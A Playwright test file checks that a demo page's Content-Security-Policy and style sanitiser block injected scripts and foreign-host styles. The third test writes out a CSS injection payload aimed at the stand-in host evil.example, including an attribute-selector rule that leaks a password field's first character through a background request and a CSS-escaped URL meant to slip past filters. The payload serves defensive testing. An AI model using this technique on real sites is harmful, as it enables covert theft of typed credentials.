// The start page's second wall behind the sanitiser: its policy lets the demo run without a violation and lets
// nothing of a hostile event run; and the event's style block reaches no other host.
import type { Page } from "@playwright/test";
import { sustituirFichero } from "../dev/standin/sustituciones.ts";
import { conEventoHostil } from "./evento-hostil.ts";
import { activa, ficheroCambiado, SCRIPT_727 } from "./extras-comun.ts";
import { expect, test } from "./fixtures.ts";

/**
 * What the tests read from the window: the list of recorded violations, and the mark an injected
 * script would leave. An undefined __pwned means that no such script ran.
 */
type VentanaVigilada = typeof globalThis & { __violaciones: string[]; __pwned?: unknown };

/** Every violation of the page's policy, as "directive blocked-address page", from the first script on. */
async function vigilarPolitica(page: Page): Promise<void> {
  // Must be called before the first goto, since an init script applies to documents loaded
  // afterwards. It runs again in each new document, so a reload starts with an empty list, while
  // moving between hash pages keeps it.
  await page.addInitScript(() => {
    const w = window as unknown as VentanaVigilada;
    w.__violaciones = [];
    document.addEventListener("securitypolicyviolation", (e) =>
      w.__violaciones.push(e.effectiveDirective + " " + e.blockedURI + " " + location.hash),
    );
  });
}
const violaciones = (page: Page) => page.evaluate(() => (window as unknown as VentanaVigilada).__violaciones);

/** Every entry of the main menu, and the first detail link of each entry's page, then back. */
async function recorrerMenu(page: Page): Promise<number> {
  const menu = page.locator("#menu_principal_evento");
  // Reads all addresses before the first click. The Set drops repeated links to one page, and the
  // length test drops a bare "#", which leads nowhere.
  const destinos = await menu
    .locator(".bloque_menu > a[href^='#'], .lista_menu_principal a[href^='#']")
    .evaluateAll((as) => [...new Set(as.map((a) => a.getAttribute("href")!).filter((h) => h.length > 1))]);
  for (const destino of destinos) {
    await menu.locator(`a[href="${destino}"]`).first().click();
    // The address doubles as a selector; slice(1) turns "#pag_10" into the id "pag_10".
    await expect(activa(page)).toHaveId(destino.slice(1));
    await expect(page.locator("dialog.ui-bloqueo--interfaz[open]")).toHaveCount(0);
    const enlace = page.locator(`${destino} a[id-objeto]`).first();
    // isVisible answers at once without waiting, so the lock has to be down first. A page without
    // a detail link is simply passed over.
    if (await enlace.isVisible()) {
      await enlace.click();
      await expect(activa(page)).not.toHaveId(destino.slice(1));
      await expect(page.locator("dialog.ui-bloqueo--interfaz[open]")).toHaveCount(0);
      // A visited detail adds a second history step: this one returns to the entry's page, the one
      // after the block to the menu. Each is awaited, because the next click needs its own page
      // active.
      await page.goBack();
      await expect(activa(page)).toHaveId(destino.slice(1));
    }
    await page.goBack();
    await expect(activa(page)).toHaveId("menu_principal_evento");
  }
  // The callers require more than five, so a menu that came out empty cannot pass as a clean walk.
  return destinos.length;
}

test("the demo runs under its start page's policy without a violation, and the policy holds", async ({
  page,
  urlBase,
}) => {
  test.setTimeout(120_000);
  await vigilarPolitica(page);
  await page.goto(urlBase + "/index_727.html");
  await expect(activa(page)).toHaveId("menu_principal_evento", { timeout: 15_000 });
  await expect(page.locator('meta[http-equiv="Content-Security-Policy"]')).toHaveCount(1);
  expect(await recorrerMenu(page)).toBeGreaterThan(5);
  // Has to be read before the injection below, which adds a violation on purpose.
  expect(await violaciones(page)).toEqual([]);

  // Tries an inline script from within the page. The short wait gives the violation event time to
  // be delivered before the list is read.
  const corrio = await page.evaluate(async () => {
    const script = document.createElement("script");
    script.textContent = "window.__pwned = 1";
    document.head.append(script);
    await new Promise((r) => setTimeout(r, 100));
    return (window as unknown as VentanaVigilada).__pwned;
  });
  expect(corrio).toBeUndefined();
  // Matches only the directive and the blocked address, as in "script-src-elem inline ", whatever
  // hash follows them.
  expect(await violaciones(page)).toContainEqual(expect.stringMatching(/^script-src-elem inline /));
});

test("nothing of a hostile event runs while every menu entry and its first link are opened", async ({
  page,
  urlBase,
  plataforma,
}) => {
  test.setTimeout(180_000);
  const { dialogos, pwned } = await conEventoHostil(page, plataforma, 5, async () => {
    await page.goto(urlBase + "/index_727.html");
    await expect(activa(page)).toHaveId("menu_principal_evento", { timeout: 15_000 });
    expect(await recorrerMenu(page)).toBeGreaterThan(5);
  });
  expect(pwned).toBeUndefined();
  // The demand here is that no dialog opened at all, whatever its text.
  expect(dialogos).toEqual([]);
});

test("the event's style block loses its import and every address of another host", async ({
  page,
  urlBase,
  plataforma,
}) => {
  const pedidos: string[] = [];
  // Set up before the page loads, so that even the earliest request to that host is noted.
  // Aborting it keeps the test off the network.
  await page.route("http://evil.example/**", (ruta) => {
    pedidos.push(ruta.request().url());
    return ruta.abort();
  });
  // One import, two backgrounds that apply only in a certain state of the page, and one harmless
  // colour that should survive.
  const bloque =
    "@import url(http://evil.example/x.css);" +
    "#panel_inicio_sesion.ui-panel-open { background-image: url(http://evil.example/abierto.png); }" +
    '#clave_evento[value^="d"] { background: url(\\\\68 ttp://evil.example/d.png) }' +
    ".ui-header { color: rgb(1, 2, 3); }";
  // In the replacement "$&" puts the matched opening back, so the block lands right behind it,
  // ahead of the event's own styles. That place matters, because CSS ignores an import that
  // follows other rules.
  const restaurar = sustituirFichero(
    plataforma,
    SCRIPT_727,
    ficheroCambiado(SCRIPT_727, [[/<estilo_dinamico_app><!\[CDATA\[/, "$&" + bloque.replace(/\\/g, "\\\\")]]),
  );
  try {
    await page.goto(urlBase + "/index_727.html");
    await expect(activa(page)).toHaveId("menu_principal_evento", { timeout: 15_000 });
    const estilo = (await page.locator("style#estilo_dinamico_app").textContent()) ?? "";
    // The colour shows that the block did reach the style element, and the background file that
    // local addresses are kept. Without these two, an empty style would satisfy the check for
    // "evil".
    expect(estilo).toContain("rgb(1, 2, 3)");
    expect(estilo).toContain("apps/dynamic/727/rep/fondo.png");
    expect(estilo).not.toContain("evil");
    await page.locator("#menu_principal_evento .boton_inicio_sesion").click();
    await page.locator("#panel_inicio_sesion #clave_evento").fill("demo727");
    // A request would start only after the style applies, so the list gets a moment to fill before
    // it is compared.
    await page.waitForTimeout(300);
    expect(pedidos).toEqual([]);
  } finally {
    // Runs on a failed check too, so the changed file does not stay in place for later tests.
    restaurar();
  }
});
